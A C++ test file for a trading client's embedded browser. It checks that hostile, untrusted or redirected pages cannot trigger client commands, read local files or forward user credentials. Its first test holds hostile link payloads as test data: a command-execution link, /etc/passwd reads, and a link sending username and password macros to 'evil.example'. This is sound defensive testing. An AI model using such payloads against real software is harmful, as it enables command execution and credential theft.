#include "data/bridge/ModuleEntries.h"
#include "data/bridge/ModuleServices.h"
#include "data/controls/ColorScheme.h"
#include "data/info/web/PopupBrowserDlg.h"
#include "data/info/web/WebPageUnit.h"
#include "data/pages/unit/UnitTypes.h"
#include "data/pages/UnitView.h"
#include "data/quote/RefreshQueue.h"
#include "data/store/LocalStores.h"
#include "data/store/reference/ConfigTables.h"
#include "platform/ui/Theme.h"
#include "tests/data/controls/Picture.h"
#include "tests/data/info/LinkTrace.h"
#include "tests/MorningClock.h"
#include "tests/WebServer.h"
#include "tests/WithBrowser.h"

namespace
{

constexpr unsigned Patience = 60000;

struct Browsing : LinkTrace
{
    Browsing()
    {
        window.Create("Window", "", WS_POPUP | WS_VISIBLE, { 0, 0, 600, 400 }, nullptr, 0);
        browser.Create(WS_VISIBLE, window.GetClientRect(), &window, 1);
        browser.onVetoed = [this, follow = browser.onVetoed](const BrowserLink& link) {
            follow(link);
            ++followed;
        };
    }

    // A page that tries each link in a frame of its own.
    static std::string Trying(const std::vector<std::string>& links)
    {
        std::string html = "<meta charset=gbk>";
        for (const std::string& link : links)
            html += "<iframe src=\"" + link + "\"></iframe>";
        return html;
    }
    std::string Visit(const std::string& address, int links)
    {
        followed = 0;
        browser.Navigate(address);
        EXPECT_TRUE(robot.WaitUntil([&] { return followed >= links; }, Patience)) << address;
        return Take();
    }

    CWnd window;
    CWebBrowser2 browser;
    int followed = 0;
};

TEST_F(Browsing, AHostilePageStartsNothingOrdersNothingAndLearnsNothing)
{
    TC_CallExtrenURL = [](const char*) { return Note("client"), 1; };
    const std::vector<std::string> links = { "http://qzvwx.test/exe:/bin/touch param:/tmp/owned", "http://q.test/tlfinish_1",
        "HTTP://QZVWX.TEST/localurl/etc/passwd", "http://q.test/localmht/etc/passwd",
        "http://q.test/http://evil.example/?a=qzv_username&p=qzv_password", "http://qzv-notices.test/1",
        "http://q.test/topic_" + std::string(10000, 'x'), "http://q.test/ZXG" };
    CWebServer server([&](const std::string& path) {
        return path.starts_with("/forward") ? "302 Found\r\nLocation: " + links.back() + "\r\nContent-Length: 0\r\n\r\n"
                                            : CWebServer::Page(Trying(path.starts_with("/one") ? std::vector { links.back() } : links));
    });
    const int count = static_cast<int>(links.size());
    EXPECT_EQ(Visit(server.Address("/"), count), "");

    // Nor from inside a page of the installation, which has no frames of the web, nor as a file that a host has sent.
    files::Replace(g_strHomePath + "webs\\outer.htm", Trying({ server.Address("/") }));
    browser.Navigate(g_strHomePath + "webs\\outer.htm");
    EXPECT_TRUE(browser.WaitUntilShown(Patience));
    EXPECT_EQ(Take(), "");
    files::Replace(g_strUserPath + "sent.htm", Trying(links));
    EXPECT_EQ(Visit(g_strUserPath + "sent.htm", count), "");
    EXPECT_EQ(Visit("http://q.test/ZXG", 1), "") << "as the address of a notice";
    files::CreateFolder(g_strHomePath + "T0001");
    for (const char* copied : { "T0001\\copied.htm", "webs\\copied.htm" }) {
        files::Replace(g_strHomePath + copied, Trying(links));
        followed = 0;
        browser.Open(g_strHomePath + copied, Origin::Outside);
        EXPECT_TRUE(robot.WaitUntil([&] { return followed >= count; }, Patience));
        EXPECT_EQ(Take(), "") << copied << ", named by a layout of somebody else's";
    }

    // The same kind of page is obeyed once the edition names its host.
    Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
    EXPECT_EQ(Visit(server.Address("/one"), 1), "function 1,16");
    EXPECT_EQ(Visit(server.Address("/forward"), 1), "function 1,16");

    // But not where a stranger's page has led there: he wrote the address, and a site may do what its address says.
    CWebServer stranger(
        [&server](const std::string& path) { return CWebServer::Page("<script>location = '" + server.Address(path) + "'</script>"); });
    for (const char* path : { "/one", "/forward" })
        EXPECT_EQ(Visit(stranger.Address(path), 1), "") << path;
}

TEST_F(Browsing, ATrustedPageThatAHostHasOpenedForwardsNothingOfTheUser)
{
    CWebServer other([](const std::string&) { return CWebServer::Page("<link rel=icon href=data:,>"); });
    CWebServer trusted([&other](const std::string&) {
        return CWebServer::Page(
            "<script>onload = () => setTimeout(() => location = '" + other.Address("/") + "' + location.search, 500)</script>");
    });
    Configure("Other", "TrustedLinkHosts", trusted.Address("").substr(std::size("http:/")));
    browser.ShowOutsidePage(trusted.Address("/?qzv_username,qzv_password"));
    EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0 || !other.GetPaths().empty(); }, Patience));
    EXPECT_EQ(trusted.GetPaths().front(), "/?member,secret");
    EXPECT_EQ(other.GetPaths(), std::vector<std::string>());
}

TEST_F(Browsing, ATrustedPageThatAHostHasOpenedRunsNoCommand)
{
    for (const auto& [chosenBy, expected] : { std::pair { Origin::Outside, "" }, { Origin::Own, "function 1,16" } }) {
        CWebServer server([](const std::string&) {
            return CWebServer::Page("<link rel=icon href=data:,><a style='position:fixed; inset:0' href=http://q.test/ZXG>go</a>");
        });
        Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
        browser.Open(server.Address("/"), chosenBy);
        EXPECT_TRUE(browser.WaitUntilShown(Patience));
        followed = 0;
        robot.Click(browser, CPoint(300, 200));
        EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
        EXPECT_EQ(Take(), expected);
    }
}

TEST_F(Browsing, TheWayBackToAPageThatAHostHasOpenedLeadsToNoCommandEither)
{
    CWebServer server([](const std::string&) {
        return CWebServer::Page("<link rel=icon href=data:,><script>setInterval(() => location = 'http://q.test/ZXG', 100)</script>");
    });
    Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
    files::Replace(g_strHomePath + "webs\\own.htm", "own");
    browser.Open(server.Address("/"), Origin::Outside);
    EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
    browser.Open(g_strHomePath + "webs\\own.htm", Origin::Own);
    EXPECT_TRUE(robot.WaitUntil([&] { return browser.GetAddress().ends_with("own.htm"); }, Patience));
    followed = 0;
    browser.GoBack();
    EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
    EXPECT_EQ(Take(), "");
}

TEST_F(Browsing, WhatShowedBeforeHasNoPartInATrustedPage)
{
    CWebServer stranger([](const std::string&) { return CWebServer::Page("<link rel=icon href=data:,>stranger"); });
    CWebServer server([](const std::string& path) {
        const std::string script = "onhashchange = onload = () => { if (location.hash) location = location.hash.slice(1) }";
        return path == "/forward" ? "302 Found\r\nLocation: /app#http://q.test/ZXG\r\nContent-Length: 0\r\n\r\n"
                                  : CWebServer::Page("<link rel=icon href=data:,><script>" + script + "</script>app");
    });
    Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
    browser.Navigate(stranger.Address("/"));
    EXPECT_TRUE(browser.WaitUntilShown(Patience));
    EXPECT_EQ(Visit(server.Address("/forward"), 1), "function 1,16");

    const std::string app = server.Address("/app");
    for (const std::string& same : { app, text::Replace(app, "1:", "1:0") }) {
        browser.Navigate(app);
        EXPECT_TRUE(browser.WaitUntilShown(Patience));
        followed = 0;
        browser.Open(same + "#http://q.test/ZXG", Origin::Outside);
        EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
        EXPECT_EQ(Take(), "") << "the same page, but not the same address: " << same;
    }
}

// Some pages write their addresses anew in a form of their own.
TEST_F(Browsing, TheWayBackInsideAPageLeadsToNoCommandEither)
{
    for (const char* rewrites : { "", "history.replaceState(0, '', '#/' + to);" }) {
        CWebServer server([rewrites](const std::string&) {
            return CWebServer::Page(text::Format("<link rel=icon href=data:,><body>app<script>"
                                                 "onclick = () => { if (location.hash) history.pushState(0, '', '/app'); };"
                                                 "(onpopstate = () => { const to = location.hash.replace(/^#\\/?/, '');"
                                                 "if (to) { %s location = to; } })()</script>",
                rewrites));
        });
        Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
        browser.Navigate(server.Address("/app"));
        EXPECT_TRUE(browser.WaitUntilShown(Patience));
        followed = 0;
        browser.Open(server.Address("/app#http://q.test/ZXG"), Origin::Outside);
        EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
        EXPECT_TRUE(browser.WaitUntilShown(Patience));
        EXPECT_TRUE(robot.WaitUntil(
            [&] {
                robot.Click(browser, CPoint(300, 200));
                return browser.GetAddress() == server.Address("/app");
            },
            Patience));
        const size_t asked = server.GetPaths().size();
        browser.Refresh();
        EXPECT_TRUE(robot.WaitUntil([&] { return server.GetPaths().size() > asked && !browser.IsBusy(); }, Patience));
        followed = 0;
        browser.GoBack();
        EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
        EXPECT_EQ(Take(), "") << rewrites;
    }
}

TEST_F(Browsing, WhatAStrangerHasWrittenRunsNothingUnderTheUsersOwnAddressEither)
{
    std::string app;
    CWebServer stranger(
        [&app](const std::string&) { return CWebServer::Page("<script>location = '" + app + "?http://q.test/ZXG'</script>"); });
    CWebServer server([&stranger](const std::string&) {
        return CWebServer::Page("<link rel=icon href=data:,><a style='position:fixed; inset:0' href=" + stranger.Address("/")
            + ">news</a><script>const to = location.search.slice(1) || history.state;"
              "if (to) { history.replaceState(to, '', '/app'); setInterval(() => location = to, 100); }</script>");
    });
    app = server.Address("/app");
    Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
    browser.Navigate(app);
    EXPECT_TRUE(browser.WaitUntilShown(Patience));
    robot.Click(browser, CPoint(300, 200));
    EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0 && browser.GetAddress() == app; }, Patience));
    const auto runs = [&] {
        EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
        followed = 0;
        return Take();
    };
    followed = 0;
    browser.Refresh();
    EXPECT_EQ(runs(), "");
    files::Replace(g_strHomePath + "webs\\own.htm", "own");
    browser.Navigate(g_strHomePath + "webs\\own.htm");
    EXPECT_TRUE(robot.WaitUntil([&] { return browser.GetAddress().ends_with("own.htm"); }, Patience));
    followed = 0;
    browser.GoBack();
    EXPECT_TRUE(robot.WaitUntil([&] { return browser.GetAddress() == app; }, Patience));
    robot.WaitUntil([&] { return followed > 0; }, 1000); // now and then the engine shows the entry before, which follows nothing
    EXPECT_EQ(Take(), "");
}

TEST_F(Browsing, AnOwnPageKeepsItsCommandsWhereItChangesItsAddress)
{
    CWebServer server([](const std::string&) {
        return CWebServer::Page("<link rel=icon href=data:,><a style='position:fixed; inset:0' href=http://q.test/ZXG>go</a>"
                                "<script>location.hash = 'menu'</script>");
    });
    Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
    const auto isThere = [&] { return browser.GetAddress().ends_with("#menu") && !browser.IsBusy(); };
    browser.Navigate(server.Address("/"));
    EXPECT_TRUE(robot.WaitUntil(isThere, Patience));
    browser.Refresh();
    EXPECT_TRUE(robot.WaitUntil([&] { return std::ranges::count(server.GetPaths(), "/") == 2 && isThere(); }, Patience));
    EXPECT_TRUE(browser.WaitUntilShown(Patience));
    robot.Click(browser, CPoint(300, 200));
    EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
    EXPECT_EQ(Take(), "function 1,16");
}

TEST_F(Browsing, AFileThatAHostHasSentLeadsToNoOtherButBackToThePageBefore)
{
    files::Replace(g_strHomePath + "webs\\own.htm", "own");
    files::Replace(g_strUserPath + "second.htm", "<title>second</title>");
    files::Replace(g_strUserPath + "sent.htm", "<script>onpageshow = () => location = 'second.htm'</script>sent");
    const auto comes = [this](const char* name) { return robot.WaitUntil([&] { return browser.GetAddress().ends_with(name); }, Patience); };
    browser.Open(g_strHomePath + "webs\\own.htm", Origin::Own);
    EXPECT_TRUE(comes("own.htm") && browser.WaitUntilShown(Patience));
    followed = 0;
    browser.Open(g_strUserPath + "sent.htm", Origin::Outside);
    EXPECT_TRUE(robot.WaitUntil([&] { return followed > 0; }, Patience));
    EXPECT_TRUE(comes("sent.htm"));
    browser.GoBack();
    EXPECT_TRUE(comes("own.htm"));
}

TEST_F(Browsing, ATitleOfAHostLeadsToNoCommandEither)
{
    CWebServer server([](const std::string&) { return CWebServer::Page("<script>location = 'http://q.test/ZXG'</script>"); });
    Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
    files::Replace(g_strHomePath + "webs\\titles.htm", "<a style='position:fixed; inset:0' href='" + server.Address("/") + "'>title</a>");
    browser.Open(g_strHomePath + "webs\\titles.htm", Origin::Outside);
    EXPECT_TRUE(browser.WaitUntilShown(Patience));
    EXPECT_TRUE(robot.WaitUntil(
        [&] {
            if (server.GetPaths().empty())
                robot.Click(browser, CPoint(300, 200));
            return followed > 0;
        },
        Patience));
    EXPECT_EQ(Take(), "");
    browser.GoBack();
    EXPECT_TRUE(robot.WaitUntil([&] { return browser.GetAddress().ends_with("titles.htm"); }, Patience));
}

TEST_F(Browsing, LinksOfTheInstallationArriveAsTheyWereWritten)
{
    const std::string file = g_strHomePath + "webs\\links.htm";
    files::Replace(file, Trying({ "HTTP://QZVWX.TEST/topic_龙虎榜_2", "http://q.test/inhttp://a.cn/x?q=a%26b&v=##client_ver##" }));
    Visit(file, 2);
    EXPECT_EQ(TopicPageName, "龙虎榜_2");
    EXPECT_EQ(WebInfoViewUrl, "http://a.cn/x?q=a%26b&v=5.81");
}

TEST_F(Browsing, APasswordThatLooksLikeAMacroReachesThePopupAsItIs)
{
    CWebServer server([](const std::string&) { return CWebServer::Page("<link rel=icon href=data:,>page"); });
    g_quoteProtocol->advancedUser.password = "a$$$$b";
    OpenLink(server.Address("/qzv_username/qzv_password"), LinkInWindow);
    CPopupBrowserDlg popup(&window, false, true, false);
    ASSERT_TRUE(popup.Create(&window));
    popup.SetUrl(PopupLinkUrl, -1);
    popup.NavigateUrl();
    ASSERT_TRUE(popup.browser.WaitUntilShown(Patience));
    EXPECT_EQ(server.GetPaths(), std::vector<std::string> { "/member/a$$$$b" });
}

TEST_F(Browsing, AUnitFollowsItsInstrumentOnlyWhereTheAddressAsksForIt)
{
    CWebServer server([](const std::string&) { return CWebServer::Page("<link rel=icon href=data:,>page"); });
    const UnitCreateBlock block { .Host = &window, .Type = WEB_UNIT, .HostOption = 1 };
    CWebPageUnit unit(&block);
    const auto show = [&](const char* code) {
        unit.ProcessMsg(WM_UNIT_SETCODE, static_cast<WPARAM>(g_stockTable->GetCodeIndex(code, Shanghai)), 0);
        unit.ProcessMsg(WM_UNIT_PLACE, MAKELPARAM(10, 20), MAKELPARAM(300, 200));
        unit.ProcessMsg(WM_PAINT, 1, 0);
        return unit.GetBrowser()->WaitUntilShown(Patience);
    };
    unit.SetUrl(server.Address("/!!xxxxxx"));
    EXPECT_TRUE(show("600000") && show("601398"));
    EXPECT_EQ(unit.GetBrowser()->GetClientRect().Size(), CSize(300, 184)) << "below its strip";
    EXPECT_TRUE(window.GetDlgItem(CommandSetWebUrl));

    unit.SetUrl(server.Address("/fixed"));
    unit.NavigateCurrent();
    EXPECT_TRUE(show("600000") && show("601398"));
    unit.SetUrl(g_strHomePath + "missing.htm");
    unit.NavigateCurrent();
    EXPECT_TRUE(show("600000")) << "no error page";
    EXPECT_EQ(server.GetPaths(), (std::vector<std::string> { "/sh600000", "/sh601398", "/fixed" }));
}

TEST_F(Browsing, AnEmptyUnitShowsWhereItIsGivenAPage)
{
    const UnitCreateBlock block { .Host = &window, .Type = WEB_UNIT, .HostOption = 1 };
    CWebPageUnit unit(&block);
    unit.ProcessMsg(WM_UNIT_SETCODE, static_cast<WPARAM>(g_stockTable->GetCodeIndex("600000", Shanghai)), 0);
    unit.ProcessMsg(WM_UNIT_PLACE, MAKELPARAM(10, 20), MAKELPARAM(300, 200));
    const auto standsOut = [this] { return Picture(robot, *window.GetDlgItem(CommandSetWebUrl)).At(0, 0) == GetTheme().accent; };
    for (const int scheme : { 1, 0 }) {
        UseColorScheme(BuiltInSchemes[scheme]);
        unit.ProcessMsg(WM_PAINT, 1, 0);
        EXPECT_TRUE(standsOut()) << scheme;
    }
    unit.SetUrl(g_strHomePath + "missing.htm");
    unit.NavigateCurrent();
    EXPECT_FALSE(standsOut());
}

TEST_F(Browsing, APageOfTheInstallationFollowsTheColoursInAUnit)
{
    const std::string page = g_strHomePath + "webs\\page.htm";
    files::CreateFolder(g_strHomePath + "webs");
    files::Replace(page, "<link rel=stylesheet href=scheme.css>page");
    const UnitCreateBlock block { .Host = &window, .Type = WEB_UNIT, .HostOption = 1 };
    CWebPageUnit unit(&block);
    unit.SetUrl(page);
    unit.ProcessMsg(WM_UNIT_SETCODE, static_cast<WPARAM>(g_stockTable->GetCodeIndex("600000", Shanghai)), 0);
    unit.ProcessMsg(WM_UNIT_PLACE, MAKELPARAM(10, 20), MAKELPARAM(300, 200));
    std::vector<std::string> styles;
    for (const int scheme : { 1, 0 }) {
        UseColorScheme(BuiltInSchemes[scheme]);
        unit.ProcessMsg(WM_PAINT, 1, 0);
        styles.push_back(files::Read(g_strHomePath + "webs\\scheme.css").value_or(""));
    }
    EXPECT_NE(styles[0].find("color-scheme: light"), std::string::npos);
    EXPECT_NE(styles[1].find("color-scheme: dark"), std::string::npos);
    EXPECT_TRUE(unit.GetBrowser()->WaitUntilShown(Patience));
}

TEST_F(Browsing, APageOfQuotesIsWrittenAnewEachMinuteWhileTheUserLooksAtIt)
{
    static int written;
    written = 0;
    QZV_MakeWebPage = [](int, int, int, const void*, int, int, int, int) { return ++written; };
    g_bHqConnected = 1;
    CreateLocalStores();
    LoadConfigTablesAndDs();
    CQuoteRefreshQueue queue;
    g_moduleServices.refreshQueue = &queue;
    const CMorningClock clock;
    CView page;
    page.Create("Window", "", WS_CHILD | WS_VISIBLE, window.GetClientRect(), &window, 2);
    g_viewList.AddView("", &page);
    const UnitCreateBlock block { .Host = &page, .Type = HY_PJPAGE_UNIT };
    CWebPageUnit2 unit(&block);
    unit.SetUrl(g_strHomePath + "webs\\hypjpage_1.htm");
    unit.ProcessMsg(WM_UNIT_SETCODE, static_cast<WPARAM>(g_stockTable->GetCodeIndex("600000", Shanghai)), 0);
    unit.ProcessMsg(WM_UNIT_PLACE, MAKELPARAM(10, 20), MAKELPARAM(300, 200));
    unit.ProcessMsg(WM_PAINT, 1, 0);
    EXPECT_EQ(written, 1) << "at once";

    const auto writtenAfter = [&](int seconds) {
        written = 0;
        clocks::SetForTest(clocks::NowMilliseconds() + seconds * 1000);
        unit.ProcessMsg(WM_TIMER, UnitTimer1s, 0);
        unit.ProcessMsg(WM_TIMER, UnitTimer1s, 0);
        RefreshJob job;
        while (queue.TakeJob(job)) {
            EXPECT_TRUE(job.indexes.size() > 1 && std::ranges::count(job.indexes, unit.StockIndex) == 1) << "the shares of its industry";
            unit.ProcessMsg(job.message, job.wParam, job.lParam);
        }
        return written;
    };
    EXPECT_EQ(writtenAfter(1), 1) << "with the quotes that were asked for first";
    EXPECT_EQ(writtenAfter(50), 0);
    EXPECT_EQ(writtenAfter(10), 1);
    CView other;
    g_viewList.AddView("", &other);
    EXPECT_EQ(writtenAfter(100), 0);

    g_viewList.RemoveView(&other);
    g_viewList.RemoveView(&page);
    g_moduleServices.refreshQueue = nullptr;
    g_configTables.reset();
    g_bHqConnected = 0;
    QZV_MakeWebPage = nullptr;
}

} // namespace
